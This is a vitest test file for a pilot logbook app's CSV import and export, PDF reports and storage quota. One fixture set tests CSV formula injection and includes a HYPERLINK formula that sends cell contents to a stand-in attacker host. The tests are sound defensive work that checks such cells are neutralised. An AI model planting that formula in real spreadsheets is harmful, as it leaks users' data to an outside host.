import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import Papa from 'papaparse';
import { getDocument } from 'pdfjs-dist/legacy/build/pdf.mjs';
import { createAccount, issueToken } from '../accounts';
import { connectLink, signInDemo, startTestServer, type LinkClient, type TestServer } from '../test_support';
import { storageFullMessage } from '../storage';
import { csvDate, exportCsv, parseLogbookCsv, pdfText, summaryPdf, totals } from './logbook_reports';

const CSV = [
  'Date,Aircraft ID,From,To,Route,Total Time,PIC,Night,Day Landings Full Stop,Remarks,Glider Tows',
  '2026-03-04,N172TW,kpao,khaf,,1.2,1.2,0,2,"Pattern work, gusty",',
  '3/5/2026,N172TW,KHAF,KSQL,OSI,0.8,0.8,0.3,1,"He said ""nice""",0.2',
  '03/06/26,N9876,KSQL,KPAO,,1.0,1.0,,1,,',
].join('\r\n');

describe('parseLogbookCsv', () => {
  it('reads the columns of other logbooks into entries', () => {
    const p = parseLogbookCsv(CSV);
    expect(p.problems).toEqual([]);
    expect(p.warnings).toEqual(['These columns are not imported: Glider Tows.']);
    expect(p.rows.map((r) => [r.line, r.columns.flight_date, r.columns.departure, r.columns.tail_number, r.columns.total_duration_of_flight, r.columns.night])).toEqual([
      [2, '2026-03-04', 'KPAO', 'N172TW', '1.2', 0],
      [3, '2026-03-05', 'KHAF', 'N172TW', '0.8', 0.3],
      [4, '2026-03-06', 'KSQL', 'N9876', '1.0', null],
    ]);
    expect(p.rows[1].columns.remarks).toBe('He said "nice"');
  });

  it('names each row that does not read and why', () => {
    const text = ['Date,From,Total Time,Time Out', '2026-02-30,KPAO,1,0930', '2026-03-01,KPAO,one,0930', '2026-03-02,KPAO,1,25:00', '2026-03-03,KPAO', ',KPAO,1,0930', '2026-03-04,KPAO,1.5,09:30'].join('\n');
    const p = parseLogbookCsv(text);
    expect(p.problems).toEqual([
      'Row 2: "2026-02-30" is not a date.',
      'Row 3: "one" is not a number of hours.',
      'Row 4: "25:00" is not a time of day.',
      'Row 5: it has 2 columns where the first row names 4.',
      'Row 6: it has no flight date.',
    ]);
    expect(p.rows.map((r) => r.columns.time_out)).toEqual([930]);
  });

  it.each([
    ['an empty file', '', /empty/],
    ['a file without a date column', 'From,To\nKPAO,KHAF', /no column of flight dates/],
    ['binary bytes', `Date,From\n\u0000\u0001\u0002PK\u0003\u0004`, /not a CSV text/],
    ['100,000 rows', `Date,From\n${'2026-01-01,KPAO\n'.repeat(100_000)}`, /too large|more than/],
    ['a file of only a header', 'Date,From\n', /no entries/],
  ])('refuses %s with a clear message', (_n, text, re) => expect(() => parseLogbookCsv(text)).toThrow(re));

  it('reports bad quoting on its row', () => {
    const p = parseLogbookCsv('Date,From,Remarks\n2026-01-01,KPAO,"open quote\n2026-01-02,KHAF,fine');
    expect(p.problems.length).toBeGreaterThan(0);
    expect(p.problems[0]).toMatch(/^Row \d+: /);
  });

  it.each([['2026-3-4', '2026-03-04'], ['12/31/2026', '2026-12-31'], ['2/29/2028', '2028-02-29'], ['2/29/2027', null], ['31/12/2026', null], ['yesterday', null]])('date %s', (v, d) =>
    expect(csvDate(v)).toBe(d),
  );

  it('keeps PDF text drawable', () => {
    expect(pdfText('Flug über Zürich ✈ 東京\nnext')).toBe('Flug über Zürich ? ?? next');
  });
});

describe('logbook import, export and reports', () => {
  let t: TestServer;
  let c: LinkClient;
  let token: string;
  let other: string;
  const ask = async (action: string, data: unknown, tok = token) => (await c.request(action, data, tok)) as any;
  const fileRequest = async (action: string, tok = token) => {
    const res = await fetch(`${t.base}/`, { method: 'POST', body: JSON.stringify({ action, token: tok, data: {} }) });
    return { status: res.status, type: res.headers.get('content-type'), bytes: new Uint8Array(await res.arrayBuffer()) };
  };
  const pdfWords = async (bytes: Uint8Array) => {
    const doc = await getDocument({ data: bytes, useSystemFonts: false, standardFontDataUrl: 'node_modules/pdfjs-dist/standard_fonts/' }).promise;
    const out: string[] = [];
    for (let i = 1; i <= doc.numPages; i++) {
      const page = await doc.getPage(i);
      out.push(...(await page.getTextContent()).items.map((x: any) => x.str));
    }
    return { pages: doc.numPages, text: out.join(' ') };
  };

  beforeAll(async () => {
    t = await startTestServer();
    c = await connectLink(t.wsUrl);
    token = await signInDemo(c);
    other = issueToken(t.server.db, (await createAccount(t.server.db, { email: 'csv-other@tarnwing.test', full_name: 'Other' })).id_user);
  });
  afterAll(async () => {
    await c.close();
    await t.stop();
  });

  it('previews without storing, then imports every row or none', async () => {
    const preview = await ask('import_logbook_csv', { csv_content: CSV, summary: true });
    expect(preview.ok).toBe(true);
    expect(preview.data).toMatchObject({ aircraft: [{ aircraft_id: 'N172TW' }, { aircraft_id: 'N9876' }], total_hours: 3, rows_failed: 0 });
    expect(preview.data.flights).toHaveLength(3);
    expect((await ask('get_pilot_lb_csv_export', {})).data.csv_string.split('\r\n')).toHaveLength(1);

    // a file with one bad row imports nothing and says which row failed
    const partial = `${CSV}\r\nnot a date,N1,KPAO,KSQL,,1,1,0,1,,`;
    const refused = await ask('import_logbook_csv', { csv_content: partial, summary: false });
    expect(refused).toMatchObject({ ok: false });
    expect(refused.error).toMatch(/^Nothing was imported: 1 row of the file cannot be read\. Row 5: "not a date" is not a date\.$/);
    expect((await ask('import_logbook_csv', { csv_content: partial, summary: true })).data.warnings).toContain('Row 5: "not a date" is not a date.');
    expect((await ask('get_pilot_lb_csv_export', {})).data.csv_string.split('\r\n')).toHaveLength(1);

    expect((await ask('import_logbook_csv', { csv_content: CSV, summary: false })).data).toEqual({ success: true, imported: 3 });
    const csv = (await ask('get_pilot_lb_csv_export', {})).data.csv_string as string;
    const lines = csv.split('\r\n');
    expect(lines).toHaveLength(4);
    expect(lines[0].startsWith('flight_date,tail_number,departure,destination')).toBe(true);
    expect(lines[2]).toContain('"He said ""nice"""');
    // the export reads back as the same entries
    const again = parseLogbookCsv(csv);
    expect(again.problems).toEqual([]);
    expect(again.rows.map((r) => r.columns)).toEqual(parseLogbookCsv(CSV).rows.map((r) => ({ ...r.columns })));
    // another account sees none of it
    expect((await ask('get_pilot_lb_csv_export', {}, other)).data.csv_string.split('\r\n')).toHaveLength(1);
  });

  it('builds both reports from the entries', async () => {
    const rows = t.server.db.prepare('SELECT * FROM pilot_logbook_entries WHERE id_user = 1').all() as any[];
    expect(totals(rows, 0)).toMatchObject({ entries: 3, total: 3, pic: 3, night: 0.3, day_landings: 4 });
    const full = await fileRequest('get_complete_pdf_logbook_export');
    expect(full).toMatchObject({ status: 200, type: 'application/pdf' });
    const f = await pdfWords(full.bytes);
    expect(f.text).toContain('Pilot Logbook');
    expect(f.text).toContain('Pattern work, gusty');
    expect(f.text).toContain('Totals: 3 entries, 3 hours total, 3 PIC, 0.3 night');
    const sum = await fileRequest('get_pdf_logbook_summary');
    const s = await pdfWords(sum.bytes);
    expect(s.text).toContain('Logbook Totals & Summary');
    expect(s.text).toMatch(/Total Time\s+3\s+3\s+0\s+0\s/);
    expect(s.text).toMatch(/Simulator(\s+0){4}\s+Landings\s+4\s+4\s+0\s+0\s+Full Stop/);
    expect(s.text).toContain('N172TW: 2 hours');
    expect((await fileRequest('get_pdf_logbook_summary', 'not-a-token-at-all-0000')).status).toBe(401);
  });

  it('counts the recent periods up to today only', async () => {
    const rows = [
      { flight_date: '2026-12-20', total_duration_of_flight: '1' },
      { flight_date: '2026-10-01', total_duration_of_flight: '2' },
      { flight_date: '2027-01-05', total_duration_of_flight: '4' },
    ];
    const { text } = await pdfWords(await summaryPdf(rows, 0, new Date('2026-12-28T12:00:00Z')));
    expect(text).toMatch(/Entries\s+3\s+2\s+2\s+1\s/);
    expect(text).toMatch(/Total Time\s+7\s+3\s+3\s+1\s/);
  });

  it('exports an empty logbook as its header only', () => {
    expect(exportCsv([]).split('\r\n')).toHaveLength(1);
  });
});

describe('cells that a spreadsheet would run as formulas', () => {
  let t: TestServer;
  let c: LinkClient;
  let token: string;
  const ask = async (action: string, data: unknown) => (await c.request(action, data, token)) as any;
  beforeAll(async () => {
    t = await startTestServer();
    c = await connectLink(t.wsUrl);
    token = await signInDemo(c);
    t.server.db.prepare('DELETE FROM pilot_logbook_entries').run();
  });
  afterAll(async () => {
    await c.close();
    await t.stop();
  });

  const starts = ['=HYPERLINK("http://attacker.example/?"&A1,"Click")', '+1+1', '-2+3', '@SUM(A1)', '\t=1+1', '\r=1+1', '=1\nsecond line'];

  it('are written behind a quote in the export, whether typed in the editor or imported; numbers stay numbers', async () => {
    for (const [i, remarks] of starts.entries()) {
      expect((await ask('save_pilot_logbook_record', { entry_data: { flight_date: `2026-01-0${i + 1}`, departure: 'KPAO', remarks, route_via: remarks, hobbs_start: -1.5 } })).ok).toBe(true);
    }
    const csv = (await ask('get_pilot_lb_csv_export', {})).data.csv_string as string;
    const rows = Papa.parse<Record<string, string>>(csv, { header: true }).data;
    expect(rows).toHaveLength(starts.length);
    for (const [i, r] of rows.entries()) {
      expect(r.remarks, starts[i]).toBe(`'${starts[i]}`);
      expect(r.route_via).toBe(`'${starts[i]}`);
      expect(r.hobbs_start).toBe('-1.5');
      expect(r.departure).toBe('KPAO');
    }
  });

  it('are imported as text, and the preview says which rows hold them', async () => {
    const file = Papa.unparse([['Date', 'From', 'Remarks', 'Route', 'PIC'], ['2026-02-01', 'KPAO', 'fine', '', '-1'], ...starts.map((s, i) => [`2026-02-0${i + 2}`, i === 1 ? '@KPAO' : 'KSQL', s, '', '1'])]);
    const preview = await ask('import_logbook_csv', { csv_content: file, summary: true });
    const note = preview.data.warnings.find((w: string) => w.includes('formula'));
    expect(note).toBe(`8 cells start with =, +, -, @, a tab or a carriage return, which a spreadsheet may run as a formula (rows 3, 4, 5, 6, 7, 8, 9). They are imported as plain text, and the CSV export writes them with a leading '.`);
    expect(parseLogbookCsv(file).rows.map((r) => r.columns.remarks)).toEqual(['fine', ...starts.map((s) => s.trim())]);
    expect(parseLogbookCsv('Date,From\n2026-02-01,KPAO').warnings).toEqual([]);
  });
});

describe('an import past the storage quota', () => {
  let t: TestServer;
  let c: LinkClient;

  beforeAll(async () => {
    t = await startTestServer({ TARNWING_UPLOAD_QUOTA_MB: '1' });
    c = await connectLink(t.wsUrl);
  });
  afterAll(async () => {
    await c.close();
    await t.stop();
  });

  it('is refused as every full save is, and stores none of its rows', async () => {
    const { id_user } = await createAccount(t.server.db, { email: 'quota-csv@tarnwing.test', full_name: 'Full' });
    const token = issueToken(t.server.db, id_user);
    const rows = Array.from({ length: 12_000 }, (_, i) => `${new Date(Date.UTC(2000, 0, 1) + i * 86_400_000).toISOString().slice(0, 10)},N172TW,KPAO,KHAF,1.2,Lesson ${i} of the private pilot course`);
    const file = ['Date,Aircraft ID,From,To,Total Time,Remarks', ...rows].join('\r\n');
    const answer = await c.request('import_logbook_csv', { csv_content: file, summary: false }, token);
    expect(answer).toMatchObject({ ok: false, code: 'quota', error: storageFullMessage(1024 * 1024) });
    expect(t.server.db.prepare('SELECT COUNT(*) AS n FROM pilot_logbook_entries WHERE id_user = ?').get(id_user)).toEqual({ n: 0 });
    const small = await c.request('import_logbook_csv', { csv_content: ['Date,Aircraft ID,From,To,Total Time', ...rows.slice(0, 20).map((r) => r.replace(/,Lesson.*$/, ''))].join('\r\n'), summary: false }, token);
    expect(small).toMatchObject({ ok: true, data: { success: true, imported: 20 } });
  });
});
